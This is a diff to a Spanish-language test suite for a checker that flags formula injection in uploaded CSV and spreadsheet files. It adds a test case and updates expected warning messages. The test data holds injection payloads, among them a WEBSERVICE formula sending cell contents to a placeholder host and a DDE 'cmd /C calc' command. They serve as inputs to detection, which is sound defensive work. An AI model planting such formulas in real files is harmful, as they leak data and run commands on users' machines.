@@ -115,7 +115,7 @@ for caso, cambios in (
 ):
     prueba("a.xlsx", con(libro, cambios), caso)
 for caso, dice in (
-    ("igual", 'a,b\\n1,"=WEBSERVICE(""https://x/?""&A1)"'), ("más", "a\\n+cmd|' /C calc'!A0"), ("menos", "a;-SUM(A1)"), ("arroba", "@SUM(A1)"), ("en español", '- SERVICIOWEB ("https://x/?9")'), ("de la celda de junto", "+IMAGEN(FC(-1))"), ("de una celda", "+IMAGEN($B$2)"), ("de un cruce", "+IMAGEN(F C2)"), ("de todo un renglón", "-IMAGE(2:2)"), ("de otra función", "+LAMBDA(x,IMAGE(x))(B2)"), ("de otro libro", "-'[a.xls]Hoja (1)'!$A$1"), ("de otro libro, en LibreOffice", "+'file:///x/a.ods'#$H.A1"),
+    ("igual", 'a,b\\n1,"=WEBSERVICE(""https://x/?""&A1)"'), ("más", "a\\n+cmd|' /C calc'!A0"), ("menos", "a;-SUM(A1)"), ("arroba", "@SUM(A1)"), ("dos juntas", "a\\n=A1,@b"), ("en español", '- SERVICIOWEB ("https://x/?9")'), ("de la celda de junto", "+IMAGEN(FC(-1))"), ("de una celda", "+IMAGEN($B$2)"), ("de un cruce", "+IMAGEN(F C2)"), ("de todo un renglón", "-IMAGE(2:2)"), ("de otra función", "+LAMBDA(x,IMAGE(x))(B2)"), ("de otro libro", "-'[a.xls]Hoja (1)'!$A$1"), ("de otro libro, en LibreOffice", "+'file:///x/a.ods'#$H.A1"),
     ("con blanco", "a\\t =A1"), ("ancho", "\\uff1dA1"), ("tras unas comillas", 'Saldo\\u2028"a\\n=SUM(A1)'), ("a su modo", "sep=^\\na^=A1"), ("de las de antes", "ID;PWXL;N;E\\nC;Y1;X1;EA1"),
 ):
     prueba("a.csv", dice.encode(), caso)
@@ -138,7 +138,8 @@ prueba("roto.docx", carta[:900]); prueba("otro antes.docx", carta + carta); prue
     consulta: /^la fórmula de Sheet!B9, =_xlfn\.WEBSERVICE/,
     macros: /^quítale las macros$/,
     igual:
-      /^la fórmula del renglón 2, =WEBSERVICE.*: pon su valor o, si es un texto, deja la tabla en \.xlsx/,
+      /^la fórmula del renglón 2, =WEBSERVICE.*: pon su valor; si es un texto, empiézalo con una letra/,
+    'dos juntas': /^la fórmula del renglón 2, =A1; la fórmula del renglón 2, @b: pon/,
     'todo junto':
       /^\n- quítale las macros\n- la imagen de “https:\/\/x\/w\.png”: ponla adentro\n- la fórmula de Sheet!B9, =SUMA\(A1\) \(SUM y no SUMA\): en el archivo, las funciones van en inglés$/,
     'a.zip': /va en \.xlsx, \.docx, \.pdf/,
